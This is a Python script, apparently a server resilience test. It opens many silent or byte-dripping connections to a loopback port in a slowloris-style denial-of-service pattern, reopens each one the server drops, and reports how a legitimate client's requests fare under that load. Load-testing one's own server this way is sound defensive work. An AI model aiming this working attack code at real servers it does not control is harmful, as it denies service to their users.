#!/usr/bin/env python3
"""Slow and idle clients against one server while a legitimate client asks it.

Usage: slowloris.py PORT PATH SOCKETS SECONDS [STATE_FILE]
SOCKETS connections (half opened and left silent, half dripping one byte of a head every
1.5 s; each reopened as soon as the server closes it) for SECONDS s, on loopback. Meanwhile a
legitimate client sends "GET PATH" on a fresh connection every 0.25 s and waits up to 5 s
for a status line. Prints one line:
  slowloris: A of N answered, p50 X ms, p99 Y ms, max Z ms; reopened R
"""
import resource
import selectors
import socket
import sys
import threading
import time

port, path, count, seconds = int(sys.argv[1]), sys.argv[2], int(sys.argv[3]), float(sys.argv[4])
soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
resource.setrlimit(resource.RLIMIT_NOFILE, (min(hard, max(soft, count + 512)), hard))

DRIP = b"GET / HTTP/1.1\r\nHost: h\r\n" + b"X-Slow: " + b"a" * 4000
stop = time.time() + seconds
reopened = 0


def opened():
    s = socket.socket()
    s.setblocking(False)
    try:
        s.connect(("127.0.0.1", port))
    except BlockingIOError:
        pass
    except OSError:
        s.close()
        return None
    return s


def attackers():
    global reopened
    selector = selectors.DefaultSelector()  # epoll: more descriptors than select takes
    state = {}  # socket -> [dripping, bytes sent]

    def add(s, dripping):
        state[s] = [dripping, 0]
        selector.register(s, selectors.EVENT_READ)

    for i in range(count):
        s = opened()
        if s is not None:
            add(s, i % 2 == 1)
    next_drip = time.time() + 1.5
    while time.time() < stop:
        # A socket the server closed reads as end of stream: open another in its place.
        for key, _ in selector.select(0.1):
            s = key.fileobj
            try:
                data = s.recv(4096)
            except BlockingIOError:
                continue
            except OSError:
                data = b""
            if data:
                continue
            selector.unregister(s)
            dripping = state.pop(s)[0]
            s.close()
            fresh = opened()
            if fresh is not None:
                add(fresh, dripping)
                reopened += 1
        if time.time() >= next_drip:
            next_drip += 1.5
            for s, (dripping, sent) in state.items():
                if dripping:
                    try:
                        s.send(DRIP[sent % len(DRIP):sent % len(DRIP) + 1])
                        state[s][1] += 1
                    except OSError:
                        pass
    for s in state:
        s.close()


thread = threading.Thread(target=attackers)
thread.start()
time.sleep(min(3.0, seconds / 4))  # the attack is in place first
delays = []
asked = 0
request = ("GET %s HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n" % path).encode()
while time.time() < stop - 5:
    asked += 1
    start = time.time()
    try:
        with socket.create_connection(("127.0.0.1", port), timeout=5) as c:
            c.sendall(request)
            if c.recv(64).startswith(b"HTTP/1."):
                delays.append(1000 * (time.time() - start))
    except OSError:
        pass
    time.sleep(0.25)
thread.join()
delays.sort()


def pick(q):
    return delays[min(len(delays) - 1, int(q * len(delays)))] if delays else float("nan")


print("slowloris: %d of %d answered, p50 %.1f ms, p99 %.1f ms, max %.1f ms; reopened %d"
      % (len(delays), asked, pick(0.5), pick(0.99), delays[-1] if delays else float("nan"), reopened))
